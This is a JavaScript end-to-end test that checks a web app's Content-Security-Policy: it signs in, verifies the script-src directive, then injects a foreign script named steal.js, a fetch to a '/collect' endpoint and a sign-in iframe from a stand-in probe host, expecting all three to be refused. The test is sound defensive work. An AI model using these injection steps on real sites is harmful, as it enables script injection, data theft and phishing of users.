// The web build runs under its Content-Security-Policy: every flow fails on
// anything it refuses (e2e/fixtures.mjs), and here it is seen refusing another
// site's script and requests while the app's own run.
import { CSP_PROBE_HOST } from '../../dev/env.mjs';

export const flows = [
  {
    name: "the page refuses another site's script and requests, and the signed-in app runs under it",
    async run({ page, signedInAs }) {
      await signedInAs('member');
      await page.getByRole('tab', { name: /Social/ }).waitFor();
      // Without the tag this gives an empty string, so the check below fails with a readable
      // message.
      const policy = await page.evaluate(
        () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
      );
      // The directive must open the policy or follow "; ", name 'self' first and end in a
      // semicolon. "script-src 'self' blob:;" passes, "script-src blob: 'self';" does not.
      if (!/(^|; )script-src 'self'[^;]*;/.test(policy))
        throw new Error(`the page's policy: ${JSON.stringify(policy)}`);
      const refused = await page.evaluate(
        (host) =>
          new Promise((resolve) => {
            // A set, so repeated reports of one directive count once. The promise settles only at
            // three different ones; with fewer, the flow runs into its timeout.
            const seen = new Set();
            document.addEventListener('securitypolicyviolation', (event) => {
              // A blocked script element is reported as script-src-elem even when the policy only
              // says script-src.
              if (event.blockedURI.includes(host)) seen.add(event.effectiveDirective);
              if (seen.size === 3) resolve([...seen].sort());
            });
            const script = document.createElement('script');
            script.src = `https://${host}/steal.js`;
            document.head.appendChild(script);
            // The refused fetch also rejects; the event is the evidence, so the rejection is
            // dropped.
            fetch(`https://${host}/collect`).catch(() => undefined);
            const frame = document.createElement('iframe');
            frame.src = `https://${host}/sign-in`;
            document.body.appendChild(frame);
          }),
        CSP_PROBE_HOST,
      );
      if (JSON.stringify(refused) !== JSON.stringify(['connect-src', 'frame-src', 'script-src-elem']))
        throw new Error(`refused: ${refused}`);
    },
  },
];
